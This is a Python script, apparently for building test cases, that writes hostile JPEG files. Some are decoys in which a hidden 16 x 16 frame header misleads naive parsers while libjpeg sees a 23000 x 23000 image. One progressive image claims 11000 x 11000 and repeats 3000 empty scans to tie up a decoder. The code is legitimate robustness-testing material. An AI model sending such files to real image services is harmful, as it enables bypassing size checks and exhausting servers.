#!/usr/bin/env python3
"""Writes JPEGs built to mislead or hold a decoder: make_hostile_jpegs.py SMALL_GREY PROGRESSIVE_GREY OUT.

SMALL_GREY is a real 16 x 16 grey baseline JPEG and PROGRESSIVE_GREY a real
16 x 16 grey progressive one (ImageMagick makes both). OUT gets:
- decoy-*.jpg: a 23000 x 23000 frame that libjpeg reads, while a second,
  16 x 16 frame header hides in an APP1 segment, reached by a reader that
  takes one of libjpeg's skips for a segment (an FF 00 pair followed by a
  length, FF fill bytes, a standalone RSTn or TEM marker, stray bytes between
  segments);
- scans-11000.jpg: the progressive picture claiming 11000 x 11000 with
  thousands of empty scans, each of which the decoder walks whole."""
import os, struct, sys


def segments(data):
    """(marker, whole segment bytes) up to SOS; then the rest as one piece."""
    assert data[:2] == b"\xff\xd8"
    i, out = 2, []
    while i < len(data):
        marker = data[i + 1]
        length = struct.unpack(">H", data[i + 2:i + 4])[0]
        if marker == 0xDA:
            out.append((marker, data[i:]))
            return out
        out.append((marker, data[i:i + 2 + length]))
        i += 2 + length
    return out


def sof(marker, width, height):
    return bytes([0xFF, marker]) + struct.pack(">HBHHB", 11, 8, height, width, 1) + b"\x01\x11\x00"


small, progressive, out = sys.argv[1:4]
os.makedirs(out, exist_ok=True)
segs = segments(open(small, "rb").read())
tables = b"".join(s for m, s in segs if m in (0xDB, 0xC4, 0xDD))
scan = [s for m, s in segs if m == 0xDA][0]
scan = scan[:scan.index(b"\xff\xda") + 2 + struct.unpack(">H", scan[2:4])[0]]  # the header alone
body = scan + bytes(range(1, 65)) + b"\xff\xd9"  # 64 bytes of scan, then EOI
real = sof(0xC0, 23000, 23000)
hidden = b"\xff\xe1" + struct.pack(">H", 2 + 4 + len(sof(0xC0, 16, 16))) + b"Sorv" + sof(0xC0, 16, 16)
skips = {
    # A pair the reader takes for a marker with a length that jumps past the real frame.
    "decoy-ff00.jpg": b"\xff\x00" + struct.pack(">H", len(real) + 2),
    "decoy-fill.jpg": b"\xff\xff\xff",
    "decoy-rst.jpg": b"\xff\xd3",
    "decoy-tem.jpg": b"\xff\x01",
    "decoy-stray.jpg": b"\xff\xe0\x00\x10JFIF\x00\x01\x01\x00\x00\x01\x00\x01\x00\x00" + b"\x00\x11\x22\x33",
}
for name, skip in skips.items():
    with open(os.path.join(out, name), "wb") as f:
        f.write(b"\xff\xd8" + skip + real + hidden + tables + body)

segs = segments(open(progressive, "rb").read())
head = b"".join(s for m, s in segs if m not in (0xC2, 0xDA))
first = [s for m, s in segs if m == 0xDA][0]
assert first.endswith(b"\xff\xd9")
# The last AC scan's header, repeated with nothing in it: each one walks
# every block of the claimed picture.
headers = []
i = 0
while True:
    i = first.find(b"\xff\xda", i)
    if i < 0:
        break
    headers.append(first[i:i + 2 + struct.unpack(">H", first[i + 2:i + 4])[0]])
    i += 2
ac = [h for h in headers if h[-3] != 0][-1]
with open(os.path.join(out, "scans-11000.jpg"), "wb") as f:
    f.write(b"\xff\xd8" + head + sof(0xC2, 11000, 11000) + first[:-2] + ac * 3000 + b"\xff\xd9")
